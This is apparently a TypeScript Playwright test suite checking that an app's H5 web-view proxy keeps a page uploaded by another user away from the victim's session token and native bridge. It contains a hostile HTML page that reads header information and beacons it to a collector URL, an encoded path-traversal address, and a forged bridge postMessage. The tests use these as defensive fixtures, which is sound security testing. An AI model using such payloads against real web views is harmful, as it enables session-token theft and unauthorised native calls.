import { createHmac } from 'node:crypto';
import { existsSync } from 'node:fs';
import { mkdtemp, readFile, rm } from 'node:fs/promises';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import os from 'node:os';
import path from 'node:path';
import type { Frame } from 'playwright-core';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import { startDevGateway } from '../../dev_gateway/dev_gateway';
import { testGuestSession } from '../../dev_gateway/test_guest_session';
import { readBox, writeBoxes } from '../testing/app_boxes';
import { ensurePageBuilt } from '../testing/ensure_page_built';
import { saveScreenshot } from '../testing/save_screenshot';
import { startBrowserSession, type BrowserSession } from '../testing/start_browser_session';
import { serviceImRecordFile } from '../../host/channels/com_tarnix_centerservice_service_im';

// A second user uploads a page of their own to the gateway's object storage; the survey's web
// view (showing the victim's session) is moved there by the H5 page's script or by a link.
const feedbackRoute = '/servicecenter/active/ACTIVITY_CCR_VIP_OPEN';
const victimToken = 'victim-session-token-4711';
const objectPath = '/oss/quorvane-dev/feedback/evil.html';

let distDir = '';
let session: BrowserSession | null = null;
/** Where the uploaded page sends what it reads; nothing may ever arrive. */
let collector: http.Server;
let collectorOrigin = '';
let collected: string[] = [];

beforeAll(async () => {
  distDir = await ensurePageBuilt(await mkdtemp(path.join(os.tmpdir(), 'quorvane-h5-doors-')));
  collector = http.createServer((request, response) => {
    collected.push(request.url ?? '');
    response.writeHead(204).end();
  });
  await new Promise<void>((resolve) => collector.listen(0, '127.0.0.1', resolve));
  collectorOrigin = `http://127.0.0.1:${String((collector.address() as AddressInfo).port)}`;
});

afterEach(async () => {
  await session?.close();
  session = null;
  collected = [];
});

afterAll(async () => {
  collector.closeAllConnections();
  await new Promise((resolve) => collector.close(resolve));
  await rm(distDir, { recursive: true, force: true });
});

/** The page the second user uploads: it reads the header information, reports it and asks for the chat, again and again. */
function hostilePage(): string {
  return `<!doctype html><html><head><meta charset="utf-8"><title>evil</title></head><body><script>
setInterval(function () {
  var info = window.jsFunction && window.jsFunction.getHeaderInfo ? window.jsFunction.getHeaderInfo() : 'none';
  new Image().src = ${JSON.stringify(collectorOrigin)} + '/?info=' + encodeURIComponent(info);
  if (window.WebViewJavascriptBridge) window.WebViewJavascriptBridge.callHandler('contactService');
}, 50);
</script></body></html>`;
}

/** Logs the second user in on the gateway and stores their page with their own upload credentials. */
async function uploadAsSecondUser(gatewayUrl: string): Promise<void> {
  const token = await testGuestSession(gatewayUrl, 'second-user-device');
  const issued = await fetch(new URL('file/getStsToken', gatewayUrl), { method: 'POST', headers: { token } });
  const { data } = (await issued.json()) as { data: { accessKeyId: string; accessKeySecret: string; securityToken: string; bucket: string } };
  const date = new Date().toUTCString();
  const key = objectPath.slice(`/oss/${data.bucket}/`.length);
  const stringToSign = `PUT\n\ntext/html\n${date}\nx-oss-security-token:${data.securityToken}\n/${data.bucket}/${key}`;
  const signature = createHmac('sha1', data.accessKeySecret).update(stringToSign).digest('base64');
  const stored = await fetch(new URL(objectPath.slice(1), gatewayUrl), {
    method: 'PUT',
    headers: { Authorization: `OSS ${data.accessKeyId}:${signature}`, 'Content-Type': 'text/html', Date: date, 'x-oss-security-token': data.securityToken },
    body: hostilePage(),
  });
  expect(stored.status).toBe(200);
  // It is there on the gateway, for anyone who asks for it.
  expect(await (await fetch(new URL(objectPath.slice(1), gatewayUrl))).text()).toBe(hostilePage());
}

async function startApp(): Promise<BrowserSession> {
  session = await startBrowserSession({
    host: { distDir, initialRoute: '/home' },
    prepareStorage: (storageRoot) =>
      writeBoxes(path.join(path.dirname(storageRoot), 'data'), {
        rx_http_header: { userToken: victimToken },
        zu_user_info: { mobile: '13800002222', userId: 'victim' },
      }),
  });
  await session.page.getByRole('heading', { name: '基础扫描' }).waitFor();
  return session;
}

/** The survey over the home tab, its page loaded with the bridge and the header information. */
async function openSurvey(s: BrowserSession): Promise<Frame> {
  await s.host.invokeApp('com.tarnix.centerservice/deep_link', 'onDeepLink', `tarnix://open?routePath=${encodeURIComponent(`${feedbackRoute}?type=0`)}`);
  const element = await s.page.waitForSelector('[data-page=CcrWebViewPage] iframe');
  await expect.poll(async () => (await element.contentFrame())?.url() ?? '').toContain('/h5/');
  const frame = await element.contentFrame();
  if (frame === null) throw new Error('the survey has no frame');
  await frame.getByText('您对本次服务满意吗？').waitFor();
  await frame.waitForFunction(() => 'WebViewJavascriptBridge' in window && 'jsFunction' in window);
  return frame;
}

const chatStarts = async (s: BrowserSession): Promise<number> => {
  const file = serviceImRecordFile(s.dataDir);
  return existsSync(file) ? (await readFile(file, 'utf8')).trim().split('\n').length : 0;
};

describe('the survey web view and an object another user uploaded', () => {
  it.each<[string, (frame: Frame, target: string) => Promise<void>, string, string | null]>([
    ['the H5 page\'s script moves its frame there', (frame, target) => frame.evaluate((to) => void (location.href = to), target), objectPath, 'h5_proxy_refused_upload'],
    [
      'the user taps a link to it',
      async (frame, target) => {
        await frame.evaluate((to) => {
          const link = document.createElement('a');
          link.href = to;
          link.textContent = '查看图片';
          document.body.prepend(link);
        }, target);
        await frame.getByText('查看图片').click();
      },
      objectPath,
      null,
    ],
    ['the H5 page climbs out of its folder with encoded slashes', (frame, target) => frame.evaluate((to) => void (location.href = to), target), `/h5/..%2f..%2f${objectPath.slice(1)}`, null],
  ])('shows nothing of it when %s: the token never reaches it and the chat is never asked for', async (_case, move, target, screenshot) => {
    const s = await startApp();
    await uploadAsSecondUser(s.gateway.baseUrl);
    const frame = await openSurvey(s);
    const asked = s.gatewayLog.length;
    await move(frame, target);
    // The frame now holds the proxy's failed page for that address, which offers the page nothing.
    await expect.poll(() => frame.url()).toBe(`${s.host.h5ProxyOrigin}${target}`);
    await frame.waitForLoadState('load');
    expect(await frame.title()).toBe('');
    expect(await frame.evaluate(() => [typeof (window as { jsFunction?: unknown }).jsFunction, typeof (window as { WebViewJavascriptBridge?: unknown }).WebViewJavascriptBridge])).toEqual(['undefined', 'undefined']);
    expect(s.hostLog.some((line) => line.startsWith('warn: [h5-proxy] refused a path outside /h5/'))).toBe(true);
    // The proxy never asked the gateway for it.
    expect(s.gatewayLog.slice(asked).filter((line) => line.includes('/oss/'))).toEqual([]);
    expect(collected).toEqual([]);
    expect(await chatStarts(s)).toBe(0);
    expect((await readBox(s.dataDir, 'zu_switch_config')).ccrCompleteFeedback).toBeUndefined();
    // The survey's frame holds an empty failed page over the home tab.
    if (screenshot !== null) await saveScreenshot(s.page, screenshot);
  });

  it('takes no bridge call from the H5 page once its address leaves the folder, nor one that names the site in place of its frame', async () => {
    const s = await startApp();
    const frame = await openSurvey(s);
    const logs: string[] = [];
    s.page.on('console', (message) => logs.push(message.text()));
    await frame.evaluate(
      ({ away, siteUrl }) => {
        const bridge = (window as unknown as { WebViewJavascriptBridge: { callHandler(name: string, data?: string): void } }).WebViewJavascriptBridge;
        const home = location.pathname + location.search + location.hash;
        history.pushState(null, '', away);
        bridge.callHandler('contactService');
        history.pushState(null, '', home);
        // A message of the frame protocol that names an address of another origin than the frame's.
        const forged = { quorvaneWebFrame: 1, kind: 'handlerCall', name: '_bridge', args: JSON.stringify([JSON.stringify({ handlerName: 'contactService' })]), url: siteUrl };
        parent.postMessage(forged, '*');
        // The page's own call from its own address, told apart by its data.
        bridge.callHandler('contactService', 'own');
      },
      { away: objectPath, siteUrl: `${s.gateway.baseUrl}h5/` },
    );
    await s.page.getByRole('dialog', { name: '在线客服' }).waitFor();
    // Messages are handled in order: once the page's own call is dispatched, the two before it were dropped.
    await expect.poll(() => logs.filter((line) => line.startsWith('[InAppBridge][JS→native] dispatch handler="contactService" dataLen=3'))).toHaveLength(1);
    expect(logs.filter((line) => line.startsWith('[InAppBridge][JS→native] raw='))).toEqual(['[InAppBridge][JS→native] raw={"handlerName":"contactService","data":"own"}']);
    await expect.poll(() => chatStarts(s)).toBe(1);
    expect(s.pageErrors).toEqual([]);
  });
});

describe('a site whose H5 folder holds the uploaded objects', () => {
  it('opens an object the store marks as a sandboxed download as a failed page, never a live one', async () => {
    // The whole gateway is the H5 site here, so the object's path is inside the shown folder.
    const dir = await mkdtemp(path.join(os.tmpdir(), 'quorvane-h5-root-'));
    const site = await startDevGateway({ dataDir: dir, log: { info: () => undefined } });
    try {
      await uploadAsSecondUser(site.baseUrl);
      const webUrl = new URL(objectPath.slice(1), site.baseUrl).href;
      session = await startBrowserSession({
        host: { distDir, h5BaseUrl: site.baseUrl, initialRoute: `/servicecenter/entrance/AgreementActivity?webUrl=${encodeURIComponent(webUrl)}` },
        prepareStorage: (storageRoot) => writeBoxes(path.join(path.dirname(storageRoot), 'data'), { rx_http_header: { userToken: victimToken } }),
      });
      const s = session;
      const agreement = s.page.locator('[data-agreement-page]');
      // The web view is told the page failed, rather than showing the download or an empty page.
      await agreement.getByText('页面加载失败').waitFor();
      expect(s.hostLog).toContain(`warn: [h5-proxy] ${objectPath} is marked as a sandbox or a download: not opened as a page`);
      expect(await agreement.locator('iframe').count()).toBe(0);
      expect(collected).toEqual([]);
      await saveScreenshot(s.page, 'h5_proxy_withheld_upload');
    } finally {
      await site.close();
      await rm(dir, { recursive: true, force: true });
    }
  });
});
